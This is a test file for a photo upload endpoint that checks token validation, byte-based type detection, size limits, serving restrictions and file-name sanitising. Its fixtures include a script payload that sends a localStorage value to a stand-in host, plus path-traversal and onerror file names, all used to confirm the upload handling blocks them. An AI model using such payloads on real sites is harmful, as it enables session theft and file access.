import { mkdtempSync, readdirSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import type { FastifyInstance } from 'fastify'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { buildApp } from '../app'
import { API_ROOT } from '../registry'
import { EP } from '../../../src/shell/endpoints'
import { MAX_KEPT_UPLOAD_BYTES, MAX_KEPT_UPLOADS, MAX_UPLOAD_BYTES, roomFor, safeName } from './photos'

let app: FastifyInstance
let dist: string
/**
 * Only the leading bytes matter to `pictureExtension`: three for JPEG, eight for PNG and the four
 * of `GIF8` for GIF. The rest is filler, not a decodable image.
 */
const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 4, 0xff, 0xd9])
const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 13])
const GIF = Buffer.from('GIF89a\x01\x00\x01\x00', 'latin1')
const SCRIPT = Buffer.from('<html><script>fetch("//x.test/?" + localStorage.getItem("180629wmt"))</script></html>')
const TOKEN = { name: 'Token', value: 'demo-token' }

beforeAll(async () => {
  dist = mkdtempSync(join(tmpdir(), 'demo-dist-'))
  writeFileSync(join(dist, 'index.html'), '<!doctype html><html></html>')
  app = await buildApp({ seed: 1, stations: 20, distDir: dist })
})
// The app is closed before its folder is removed, so nothing is still being served from it.
afterAll(async () => {
  await app.close()
  rmSync(dist, { recursive: true, force: true })
})

/**
 * A part counts as a file when `filename` is given, even an empty one. Every file part claims
 * `image/jpeg`, whatever it holds, so a case passes or fails on its bytes and not on the declared
 * type.
 */
function multipart(parts: { name: string; value: string | Buffer; filename?: string }[]) {
  const boundary = '----photos' + Math.random().toString(16).slice(2)
  const chunks: Buffer[] = []
  for (const p of parts) {
    const disposition = `form-data; name="${p.name}"${p.filename !== undefined ? `; filename="${p.filename}"` : ''}`
    const type = p.filename !== undefined ? 'Content-Type: image/jpeg\r\n' : ''
    chunks.push(Buffer.from(`--${boundary}\r\nContent-Disposition: ${disposition}\r\n${type}\r\n`), Buffer.from(p.value), Buffer.from('\r\n'))
  }
  chunks.push(Buffer.from(`--${boundary}--\r\n`))
  return { payload: Buffer.concat(chunks), type: `multipart/form-data; boundary=${boundary}` }
}

/**
 * `null` means no session header; `undefined` would bring back the default token. The form's own
 * `Token` part is not added here, so each case must supply it.
 */
function upload(parts: Parameters<typeof multipart>[0], token: string | null = 'demo-token') {
  const { payload, type } = multipart(parts)
  const headers: Record<string, string> = { 'content-type': type, app: 'demo' }
  if (token !== null) headers.authorization = token
  return app.inject({ method: 'POST', url: API_ROOT + EP.upload, headers, payload })
}

describe(EP.upload, () => {
  it('stores the picture and answers an address that serves it back', async () => {
    const res = await upload([
      { name: 'myfile', value: JPEG, filename: 'IMG.jpg' },
      { name: 'Token', value: 'demo-token' },
    ])
    const { Code, Response } = res.json()
    expect(Code).toBe(0)
    // The part before the underscore is the base-36 time followed by eight hex digits; `IMG` is
    // the sent name's stem.
    expect(Response.url).toMatch(/^\/uploads\/photos\/[0-9a-z]+_IMG\.jpg$/)
    const back = await app.inject({ method: 'GET', url: Response.url })
    expect(back.statusCode).toBe(200)
    expect(back.rawPayload.equals(JPEG)).toBe(true)
  })

  // In the forged row header and form agree, so comparing the two cannot refuse it; the header has
  // to be checked against known sessions. The last two rows have a valid header and fail on the
  // form's copy.
  it.each([
    ['no session header', null, 'demo-token'],
    ['an unknown session header', 'forged', 'forged'],
    ['a form token of another session', 'demo-token', 'other'],
    ['no form token', 'demo-token', undefined],
  ])('refuses %s and stores nothing', async (_l, header, formToken) => {
    const before = readdirSync(app.uploadsDir, { recursive: true }).length
    const parts = [{ name: 'myfile', value: JPEG, filename: 'a.jpg' }, ...(formToken === undefined ? [] : [{ name: 'Token', value: formToken }])]
    const body = (await upload(parts, header)).json()
    expect(body.Code).not.toBe(0)
    expect(body.Message).toBe('登录已过期，请重新登录')
    // The listing is recursive because pictures go into a subfolder, where a plain listing would
    // miss a new file.
    expect(readdirSync(app.uploadsDir, { recursive: true }).length).toBe(before)
  })

  // The token is compared before the file is looked at, so both rows send a valid one to reach
  // these reasons.
  it.each([
    ['a file that is not a picture', [{ name: 'myfile', value: '<html><script>x</script>', filename: 'a.jpg' }], '只能上传图片'],
    ['no file', [], '请选择要上传的照片'],
  ])('refuses %s with the reason in Response', async (_l, fileParts, text) => {
    const body = (await upload([...fileParts, { name: 'Token', value: 'demo-token' }])).json()
    expect(body).toMatchObject({ Code: 1, Response: text })
  })

  // The stem ends at the first dot and the extension comes from the bytes: `page.htm.gif.html`
  // holding a GIF becomes `page` plus `.gif`.
  it.each([
    ['a JPEG', 'report.html', JPEG, /_report\.jpg$/, 'image/jpeg'],
    ['a PNG', 'x.svg', PNG, /_x\.png$/, 'image/png'],
    ['a GIF', 'page.htm.gif.html', GIF, /_page\.gif$/, 'image/gif'],
    ['a JPEG', 'noextension', JPEG, /_noextension\.jpg$/, 'image/jpeg'],
  ])('keeps %s followed by a script, sent as %s, as the picture it is', async (_l, name, head, stored, type) => {
    const bytes = Buffer.concat([head, SCRIPT])
    const { Code, Response } = (await upload([{ name: 'myfile', value: bytes, filename: name }, TOKEN])).json()
    expect(Code).toBe(0)
    expect(Response.url).toMatch(stored)
    const back = await app.inject({ method: 'GET', url: Response.url })
    expect(back.headers['content-type']).toBe(type)
    expect(back.headers['x-content-type-options']).toBe('nosniff')
    // The script tail is stored unchanged, so the content type and the `nosniff` header alone tell
    // a browser to treat the file as a picture.
    expect(back.rawPayload.equals(bytes)).toBe(true)
  })

  it('serves nothing but pictures from the uploads folder', async () => {
    // Written straight into the folder, past the upload checks, so this tests the serving side by
    // itself.
    for (const name of ['page.html', 'x.svg', 'a.js', 'noext']) writeFileSync(join(app.uploadsDir, name), SCRIPT)
    for (const name of ['page.html', 'x.svg', 'a.js', 'noext']) expect((await app.inject(`/uploads/${name}`)).statusCode).toBe(404)
    // The upper-case extension must still be recognised as a GIF.
    writeFileSync(join(app.uploadsDir, 'old.GIF'), GIF)
    const gif = await app.inject('/uploads/old.GIF')
    expect([gif.statusCode, gif.headers['content-type'], gif.headers['x-content-type-options']]).toEqual([200, 'image/gif', 'nosniff'])
  })

  // The big file is 10,485,761 bytes, one over the limit, and starts as a JPEG so that only its
  // size can refuse it. A second file is refused whatever its field name, although only `myfile`
  // would be kept.
  it.each([
    ['a file over 10 MB', [{ name: 'myfile', value: Buffer.concat([JPEG, Buffer.alloc(MAX_UPLOAD_BYTES + 1 - JPEG.length)]), filename: 'big.jpg' }], '文件过大'],
    ['two files', [{ name: 'myfile', value: JPEG, filename: 'a.jpg' }, { name: 'myfile', value: JPEG, filename: 'b.jpg' }], '一次只能上传一张照片'],
    ['a second file under another name', [{ name: 'myfile', value: JPEG, filename: 'a.jpg' }, { name: 'other', value: SCRIPT, filename: 'b.html' }], '一次只能上传一张照片'],
  ])('refuses %s and stores nothing', async (_l, files, text) => {
    const before = readdirSync(app.uploadsDir, { recursive: true }).length
    expect((await upload([...files, TOKEN])).json()).toMatchObject({ Code: 1, Response: text })
    expect(readdirSync(app.uploadsDir, { recursive: true }).length).toBe(before)
  })

  it('keeps a picture of exactly 10 MB', async () => {
    const bytes = Buffer.concat([JPEG, Buffer.alloc(MAX_UPLOAD_BYTES - JPEG.length)])
    expect((await upload([{ name: 'myfile', value: bytes, filename: 'big.jpg' }, TOKEN])).json().Code).toBe(0)
  })

  // Only the text after the last slash or backslash survives, then disallowed characters become
  // `_` and leading dots go. `...` is left empty by that and falls back to `photo.jpg`; letters of
  // any script stay.
  it.each([
    ['../../etc/passwd.jpg', 'passwd.jpg'],
    ['..\\..\\x.jpg', 'x.jpg'],
    ['现场 照片.jpg', '现场_照片.jpg'],
    ['...', 'photo.jpg'],
    ['<img onerror=1>.jpg', '_img_onerror_1_.jpg'],
  ])('keeps the sent name %s only as the harmless %s', (sent, kept) => {
    expect(safeName(sent)).toBe(kept)
  })
})

describe('kept uploads', () => {
  it.each([
    ['none kept yet', 0, 0, MAX_UPLOAD_BYTES, true],
    ['one short of the count', MAX_KEPT_UPLOADS - 1, 0, 1, true],
    ['the count reached', MAX_KEPT_UPLOADS, 0, 0, false],
    ['exactly the bytes left', 1, MAX_KEPT_UPLOAD_BYTES - 10, 10, true],
    ['one byte more than is left', 1, MAX_KEPT_UPLOAD_BYTES - 10, 11, false],
  ])('roomFor: %s', (_l, files, bytes, size, room) => {
    expect(roomFor({ files, bytes }, size)).toBe(room)
  })

  it('keeps MAX_KEPT_UPLOADS pictures, refuses the next with the reason and keeps every one stored', async () => {
    const own = await buildApp({ seed: 1, stations: 5, distDir: dist })
    try {
      const send = () => {
        const { payload, type } = multipart([{ name: 'myfile', value: JPEG, filename: 'a.jpg' }, TOKEN])
        return own.inject({ method: 'POST', url: API_ROOT + EP.upload, headers: { 'content-type': type, authorization: 'demo-token' }, payload })
      }
      const urls: string[] = []
      for (let i = 0; i < MAX_KEPT_UPLOADS; i++) urls.push((await send()).json().Response.url)
      expect(new Set(urls).size).toBe(MAX_KEPT_UPLOADS)
      expect((await send()).json()).toMatchObject({ Code: 1, Response: '照片存储已满' })
      expect(readdirSync(join(own.uploadsDir, 'photos'))).toHaveLength(MAX_KEPT_UPLOADS)
      expect((await own.inject(urls[0])).statusCode).toBe(200)
    } finally {
      await own.close()
    }
  })
})
